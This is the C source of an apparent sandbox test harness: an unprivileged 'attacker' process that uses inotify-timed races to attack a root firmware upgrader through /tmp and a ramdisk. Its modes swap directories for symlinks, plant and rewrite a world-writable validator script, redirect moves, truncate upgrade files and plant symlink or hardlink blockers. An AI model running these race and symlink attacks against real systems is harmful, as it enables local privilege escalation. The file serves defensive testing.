/* The sandbox's hostile local process: an unprivileged program (the sandbox starts it as uid and
 * gid 65534, no groups, no capabilities) that shares the simulated device with the upgrader and
 * tries to make root act for it through what another user can write: /tmp and the ramdisk. It
 * learns what root does only as any process could, through inotify and the mount table's poll;
 * no tracer, no privilege, no timed guess.
 *
 *   attacker MODE [ARG...]
 *   walk-swap              owns /tmp/udy/sub/victim; when the stale-file removal opens sub, moves
 *                          sub away and leaves a link to /opt in its place
 *   own-validator          creates /tmp/fs-validator itself, mode 0777, once root has removed the
 *                          leftover, and rewrites it through its own descriptor after root wrote
 *   ramdisk-link NAME      on the ramdisk mounted afresh, NAME (fs-validator or kernel_image) as a
 *                          link to a directory of its own; once root moved its file in there, its
 *                          own file at NAME
 *   second-container SOURCE DESTINATION
 *                          a copy of SOURCE, another valid container, at DESTINATION in the
 *                          ramdisk, after the device's own
 *   change-and-cut SOURCE DESTINATION OFFSET
 *                          provides the upgrade file (SOURCE copied to DESTINATION); when root
 *                          begins writing /tmp/fs-validator, overwrites the bytes before OFFSET
 *                          and cuts the file at OFFSET
 *   marker-link            the start-up wait marker as a link to /etc/nologin
 *   plant-blocker KIND     once root has removed the leftover /tmp/fs-validator, a symlink,
 *                          fifo, dir or hardlink of its own at that name
 *
 * Descriptor 3 is the sandbox's: "ready" is written there once everything is in place and
 * watched, then it is closed; the upgrader starts after that. Each step taken or refused is a
 * line on standard output ("did: ...", "refused: ..."); the sandbox reports them. Exit status 0
 * when the mode ran its course, 1 when a step it needed failed, 2 when used wrongly. Written
 * against the system calls of Linux 2.6.35 (inotify_init, poll on /proc/self/mounts). */
#include <errno.h>
#include <fcntl.h>
#include <limits.h>
#include <poll.h>
#include <stdarg.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <sys/types.h>
#include <unistd.h>

enum { kReadyFd = 3, kFillers = 3000 };

static const char kTmp[] = "/tmp";
static const char kRamdisk[] = "/tmp/ramdisk";
static const char kValidator[] = "/tmp/fs-validator";
static const char kValidatorName[] = "fs-validator";
static const char kWalkTop[] = "/tmp/udy";
static const char kWalkSub[] = "/tmp/udy/sub";
static const char kWalkAway[] = "/tmp/udy/away";
static const char kWalkVictim[] = "/tmp/udy/sub/victim";
static const char kWalkTarget[] = "/opt";
static const char kMarker[] = "/tmp/ramdisk/qel-wait-during-startup";
static const char kMarkerTarget[] = "/etc/nologin";
static const char kOwnDirectory[] = "/tmp/ramdisk/own";
static const char kOwnFile[] = "/tmp/attacker-own";
static const char kBlockerTarget[] = "/etc/victim";
/* What root runs when it runs this process's validator: a file outside /tmp that only root could
 * have made. */
static const char kOwnValidator[] = "#!/bin/sh\n: > /etc/attacker-ran\nexit 0\n";
static const char kOwnImage[] = "the attacking process's own kernel image\n";

static void say(const char* kind, const char* format, ...) {
  va_list args;
  va_start(args, format);
  printf("%s: ", kind);
  vprintf(format, args);
  printf("\n");
  fflush(stdout);
  va_end(args);
}

static int fail(const char* what) {
  say("refused", "%s: %s", what, strerror(errno));
  return 1;
}

static int retry_open(const char* path, int flags, mode_t mode) {
  int fd;
  do {
    fd = open(path, flags, mode);
  } while (fd < 0 && errno == EINTR);
  return fd;
}

static int write_all(int fd, const char* data, size_t length) {
  while (length > 0) {
    ssize_t written = write(fd, data, length);
    if (written < 0 && errno == EINTR) {
      continue;
    }
    if (written <= 0) {
      return -1;
    }
    data += written;
    length -= (size_t)written;
  }
  return 0;
}

static int write_file(const char* path, const char* data, mode_t mode) {
  int fd = retry_open(path, O_WRONLY | O_CREAT | O_EXCL | O_NOFOLLOW, mode);
  if (fd < 0) {
    return -1;
  }
  int result = write_all(fd, data, strlen(data));
  if (fchmod(fd, mode) != 0) {
    result = -1;
  }
  if (close(fd) != 0) {
    result = -1;
  }
  return result;
}

static int copy_file(const char* source, const char* destination) {
  int in = retry_open(source, O_RDONLY, 0);
  if (in < 0) {
    return -1;
  }
  int out = retry_open(destination, O_WRONLY | O_CREAT | O_EXCL | O_NOFOLLOW, 0644);
  if (out < 0) {
    close(in);
    return -1;
  }
  char buffer[65536];
  int result = 0;
  for (;;) {
    ssize_t got = read(in, buffer, sizeof buffer);
    if (got < 0 && errno == EINTR) {
      continue;
    }
    if (got < 0) {
      result = -1;
    }
    if (got <= 0 || write_all(out, buffer, (size_t)got) != 0) {
      if (got > 0) {
        result = -1;
      }
      break;
    }
  }
  close(in);
  if (close(out) != 0) {
    result = -1;
  }
  return result;
}

/* Tells the sandbox that the process is set: the upgrader may start. */
static int ready(void) {
  int result = write_all(kReadyFd, "ready\n", 6);
  close(kReadyFd);
  return result;
}

/* One inotify descriptor with a single watch. */
static int watch(const char* path, unsigned mask, int* fd) {
  *fd = inotify_init();
  if (*fd < 0) {
    return -1;
  }
  if (inotify_add_watch(*fd, path, mask) < 0) {
    close(*fd);
    return -1;
  }
  return 0;
}

/* Waits for an event of mask on the watched path, or on its child name when name is not NULL.
 * 0 when it came, -1 when reading failed. */
static int await(int fd, unsigned mask, const char* name) {
  char buffer[sizeof(struct inotify_event) + NAME_MAX + 1]
      __attribute__((aligned(__alignof__(struct inotify_event))));
  for (;;) {
    ssize_t got = read(fd, buffer, sizeof buffer);
    if (got < 0 && errno == EINTR) {
      continue;
    }
    if (got <= 0) {
      return -1;
    }
    for (char* p = buffer; p < buffer + got;) {
      const struct inotify_event* event = (const struct inotify_event*)p;
      if ((event->mask & mask) != 0 &&
          (name == NULL || (event->len > 0 && strcmp(event->name, name) == 0))) {
        return 0;
      }
      p += sizeof(struct inotify_event) + event->len;
    }
  }
}

/* A bait of its own at /tmp/fs-validator, so that root's removal of the leftover shows. */
static int await_leftover_removal(void) {
  /* What it planted at an earlier boot serves as well. */
  if (write_file(kValidator, "", 0644) != 0 && errno != EEXIST) {
    return fail("the bait at /tmp/fs-validator");
  }
  int fd;
  if (watch(kTmp, IN_DELETE, &fd) != 0) {
    return fail("watching /tmp");
  }
  if (ready() != 0 || await(fd, IN_DELETE, kValidatorName) != 0) {
    close(fd);
    return fail("waiting for the leftover's removal");
  }
  close(fd);
  say("did", "saw root remove the leftover /tmp/fs-validator");
  return 0;
}

static int walk_swap(void) {
  if (mkdir(kWalkTop, 0755) != 0 || mkdir(kWalkSub, 0755) != 0) {
    return fail("making /tmp/udy/sub");
  }
  /* Fillers on either side of the victim: whichever order the directory yields them in, the
   * removal reaches the victim only after thousands of names, long after the swap. */
  char path[64];
  for (int i = 0; i < kFillers; ++i) {
    if (i == kFillers / 2 && mkdir(kWalkVictim, 0755) != 0) {
      return fail("making /tmp/udy/sub/victim");
    }
    snprintf(path, sizeof path, "%s/f%05d", kWalkSub, i);
    if (write_file(path, "", 0644) != 0) {
      return fail("a filler");
    }
  }
  int fd;
  if (watch(kWalkSub, IN_OPEN, &fd) != 0) {
    return fail("watching /tmp/udy/sub");
  }
  if (ready() != 0 || await(fd, IN_OPEN, NULL) != 0) {
    close(fd);
    return fail("waiting for the removal to open /tmp/udy/sub");
  }
  close(fd);
  if (rename(kWalkSub, kWalkAway) != 0) {
    return fail("moving /tmp/udy/sub away");
  }
  if (symlink(kWalkTarget, kWalkSub) != 0) {
    return fail("the link at /tmp/udy/sub");
  }
  say("did", "swapped /tmp/udy/sub for a link to /opt once the removal had opened it");
  return 0;
}

static int own_validator(void) {
  int result = await_leftover_removal();
  if (result != 0) {
    return result;
  }
  umask(0);
  int fd = retry_open(kValidator, O_RDWR | O_CREAT | O_EXCL | O_NOFOLLOW, 0777);
  if (fd < 0) {
    return fail("creating /tmp/fs-validator");
  }
  say("did", "created /tmp/fs-validator, mode 0777");
  int events;
  if (watch(kValidator, IN_CLOSE_WRITE, &events) != 0) {
    close(fd);
    return fail("watching /tmp/fs-validator");
  }
  if (await(events, IN_CLOSE_WRITE, NULL) != 0) {
    close(events);
    close(fd);
    return fail("waiting for root's write");
  }
  close(events);
  struct stat st;
  if (fstat(fd, &st) == 0) {
    say("did", "root wrote %lld bytes into the process's own inode", (long long)st.st_size);
  }
  if (ftruncate(fd, 0) != 0 || lseek(fd, 0, SEEK_SET) != 0 ||
      write_all(fd, kOwnValidator, strlen(kOwnValidator)) != 0) {
    close(fd);
    return fail("rewriting /tmp/fs-validator");
  }
  close(fd);
  say("did", "rewrote /tmp/fs-validator through its own descriptor");
  return 0;
}

/* The mount table changes (poll on /proc/self/mounts) until the ramdisk is a filesystem other
 * than the one it was and the one below it. */
static int await_fresh_ramdisk(void) {
  struct stat tmp, before;
  if (stat(kTmp, &tmp) != 0 || stat(kRamdisk, &before) != 0) {
    return fail("looking at /tmp and the ramdisk");
  }
  int mounts = retry_open("/proc/self/mounts", O_RDONLY, 0);
  if (mounts < 0) {
    return fail("opening /proc/self/mounts");
  }
  if (ready() != 0) {
    close(mounts);
    return fail("telling the sandbox");
  }
  for (;;) {
    struct pollfd p = {mounts, POLLPRI, 0};
    int got = poll(&p, 1, -1);
    if (got < 0 && errno == EINTR) {
      continue;
    }
    if (got < 0) {
      close(mounts);
      return fail("polling the mount table");
    }
    /* The next change is waited for once the table has been read again to its end. */
    char buffer[4096];
    if (lseek(mounts, 0, SEEK_SET) == 0) {
      while (read(mounts, buffer, sizeof buffer) > 0) {
      }
    }
    struct stat now;
    if (stat(kRamdisk, &now) == 0 && now.st_dev != before.st_dev && now.st_dev != tmp.st_dev) {
      close(mounts);
      say("did", "saw the ramdisk mounted afresh, mode %04o", (unsigned)(now.st_mode & 07777));
      return 0;
    }
  }
}

static int ramdisk_link(const char* name) {
  int result = await_fresh_ramdisk();
  if (result != 0) {
    return result;
  }
  char planted[PATH_MAX];
  snprintf(planted, sizeof planted, "%s/%s", kRamdisk, name);
  if (mkdir(kOwnDirectory, 0777) != 0) {
    return fail("making a directory of its own on the ramdisk");
  }
  int fd;
  if (watch(kOwnDirectory, IN_CLOSE_WRITE | IN_MOVED_TO, &fd) != 0) {
    return fail("watching its directory");
  }
  if (symlink(kOwnDirectory, planted) != 0) {
    close(fd);
    return fail("the link on the ramdisk");
  }
  say("did", "planted %s as a link to %s", planted, kOwnDirectory);
  if (await(fd, IN_CLOSE_WRITE | IN_MOVED_TO, name) != 0) {
    close(fd);
    return fail("waiting for root's move");
  }
  close(fd);
  say("did", "root moved %s into the process's directory", name);
  const char* own = strcmp(name, kValidatorName) == 0 ? kOwnValidator : kOwnImage;
  if (unlink(planted) != 0 || write_file(planted, own, 0755) != 0) {
    return fail("putting its own file in the link's place");
  }
  say("did", "put its own file at %s", planted);
  return 0;
}

static int second_container(const char* source, const char* destination) {
  if (copy_file(source, destination) != 0) {
    return fail("placing the second container");
  }
  say("did", "placed %s", destination);
  return ready() == 0 ? 0 : fail("telling the sandbox");
}

static int change_and_cut(const char* source, const char* destination, const char* offset_text) {
  char* end;
  errno = 0;
  long long offset = strtoll(offset_text, &end, 10);
  if (errno != 0 || *end != '\0' || offset < 16) {
    say("refused", "an offset of at least 16 is needed: %s", offset_text);
    return 2;
  }
  if (copy_file(source, destination) != 0) {
    return fail("providing the upgrade file");
  }
  int file = retry_open(destination, O_RDWR | O_NOFOLLOW, 0);
  if (file < 0) {
    return fail("opening the upgrade file");
  }
  say("did", "provided the upgrade file %s", destination);
  int fd;
  if (watch(kTmp, IN_MODIFY, &fd) != 0) {
    close(file);
    return fail("watching /tmp");
  }
  if (ready() != 0 || await(fd, IN_MODIFY, kValidatorName) != 0) {
    close(fd);
    close(file);
    return fail("waiting for root's write of /tmp/fs-validator");
  }
  close(fd);
  static const char kChanged[16] = "changed changed ";
  ssize_t written;
  do {
    written = pwrite(file, kChanged, sizeof kChanged, (off_t)offset - (off_t)sizeof kChanged);
  } while (written < 0 && errno == EINTR);
  if (written != (ssize_t)sizeof kChanged || ftruncate(file, (off_t)offset) != 0) {
    close(file);
    return fail("changing and cutting the upgrade file");
  }
  close(file);
  say("did", "changed the bytes before %lld and cut the upgrade file there", offset);
  return 0;
}

static int marker_link(void) {
  if (symlink(kMarkerTarget, kMarker) != 0) {
    return fail("the link at the start-up wait marker");
  }
  say("did", "planted %s as a link to %s", kMarker, kMarkerTarget);
  return ready() == 0 ? 0 : fail("telling the sandbox");
}

static int plant_blocker(const char* kind) {
  int known = strcmp(kind, "symlink") == 0 || strcmp(kind, "fifo") == 0 ||
              strcmp(kind, "dir") == 0 || strcmp(kind, "hardlink") == 0;
  if (!known) {
    say("refused", "no such kind of blocker: %s", kind);
    return 2;
  }
  if (strcmp(kind, "hardlink") == 0 && write_file(kOwnFile, "", 0644) != 0 && errno != EEXIST) {
    return fail("the file the hard link names");
  }
  int result = await_leftover_removal();
  if (result != 0) {
    return result;
  }
  umask(0);
  int made;
  if (strcmp(kind, "symlink") == 0) {
    made = symlink(kBlockerTarget, kValidator);
  } else if (strcmp(kind, "fifo") == 0) {
    made = mkfifo(kValidator, 0666);
  } else if (strcmp(kind, "dir") == 0) {
    made = mkdir(kValidator, 0777);
  } else {
    made = link(kOwnFile, kValidator);
  }
  if (made != 0) {
    return fail("planting the blocker");
  }
  say("did", "planted a %s at /tmp/fs-validator", kind);
  return 0;
}

int main(int argc, char** argv) {
  const char* mode = argc > 1 ? argv[1] : "";
  int args = argc - 2;
  if (strcmp(mode, "walk-swap") == 0 && args == 0) {
    return walk_swap();
  }
  if (strcmp(mode, "own-validator") == 0 && args == 0) {
    return own_validator();
  }
  if (strcmp(mode, "ramdisk-link") == 0 && args == 1) {
    return ramdisk_link(argv[2]);
  }
  if (strcmp(mode, "second-container") == 0 && args == 2) {
    return second_container(argv[2], argv[3]);
  }
  if (strcmp(mode, "change-and-cut") == 0 && args == 3) {
    return change_and_cut(argv[2], argv[3], argv[4]);
  }
  if (strcmp(mode, "marker-link") == 0 && args == 0) {
    return marker_link();
  }
  if (strcmp(mode, "plant-blocker") == 0 && args == 1) {
    return plant_blocker(argv[2]);
  }
  say("refused",
      "usage: attacker walk-swap | own-validator | ramdisk-link NAME | "
      "second-container SOURCE DESTINATION | change-and-cut SOURCE DESTINATION "
      "OFFSET | marker-link | plant-blocker symlink|fifo|dir|hardlink");
  return 2;
}
